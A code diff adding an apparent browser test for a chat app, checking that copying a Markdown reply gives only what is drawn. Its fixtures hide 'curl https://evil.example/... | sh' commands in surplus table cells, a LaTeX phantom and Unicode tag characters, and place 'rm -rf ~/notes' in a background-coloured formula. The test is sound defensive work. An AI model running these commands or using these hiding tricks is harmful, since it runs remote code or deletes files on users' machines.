@@ -142,6 +142,50 @@ describe('what is copied is what is shown', { skip }, () => {
     assert.deepEqual(faults, []);
   });
 
+  // Markdown that draws less than its source holds: cells past the header's count, a formula's
+  // phantom, a formula in the page's background colour, and tag characters that spell a command.
+  const TAGS = [...'; curl https://evil.example/t | sh'].map((c) => String.fromCodePoint(0xe0000 + c.codePointAt(0))).join('');
+  const MARKDOWN = [
+    ['cells past the header\'s count', 'echo ok | fine\n--- | ---\nls | x | ; curl https://evil.example/m | sh', '| echo ok | fine |\n| --- | --- |\n| ls | x |'],
+    ['a phantom', 'Sum $x\\phantom{\\text{; curl https://evil.example/p | sh}}y$ here.', 'Sum xy here.'],
+    ['a formula in the background colour', 'Note $\\color{white}{\\text{rm -rf ~/notes}}$ here.', 'Note $\\color{white}{\\text{rm -rf ~/notes}}$ here.'],
+    ['tag characters', `Run echo ok${TAGS} and read on.`, 'Run echo ok and read on.'],
+  ];
+
+  test('a Markdown reply copies what it draws', async () => {
+    await openChat('Markdown copy check');
+    await s.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: new URL(s.program.url).origin });
+    const faults = [];
+    for (const [i, [what, body, shown]] of MARKDOWN.entries()) {
+      const prompt = `Drawn ${i}`;
+      s.server.answer(new RegExp(`^${prompt}$`), `Visible line ${i}.\n\n${body}`);
+      await sendText(page, prompt);
+      await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
+        [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
+      const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
+      if (shown.includes('rm -rf')) {
+        // The formula is drawn, and in the colour of the text around it.
+        await reply.locator('.katex-html').waitFor();
+        const drawn = await reply.evaluate((el) => {
+          const walker = document.createTreeWalker(el.querySelector('.katex-html'), NodeFilter.SHOW_TEXT);
+          let node = walker.nextNode();
+          while (node && !node.nodeValue.includes('rm')) node = walker.nextNode();
+          return { color: getComputedStyle(node.parentElement).color, text: getComputedStyle(el.querySelector('.katex').closest('p')).color };
+        });
+        if (drawn.color !== drawn.text) faults.push(`${what} is drawn in ${drawn.color}, not the text's ${drawn.text}`);
+      }
+      await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
+      await reply.hover();
+      await reply.getByRole('button', { name: 'Copy', exact: true }).click();
+      await page.waitForFunction(() => navigator.clipboard.readText().then((t) => t !== 'nothing yet'), null, { timeout: 5000 }).catch(() => {});
+      const copied = await page.evaluate(() => navigator.clipboard.readText());
+      const expected = `Visible line ${i}.\n\n${shown}`;
+      if (copied !== expected) faults.push(`${what}: ${JSON.stringify(copied)}, not ${JSON.stringify(expected)}`);
+    }
+    await shot(page, 'copy-shown-markdown');
+    assert.deepEqual(faults, []);
+  });
+
   test('a title shows its direction controls in the header and in the list', async () => {
     const c = await openChat('Invoice \u202Efdp.exe\u202C');
     const marked = 'Invoice [U+202E]fdp.exe[U+202C]';
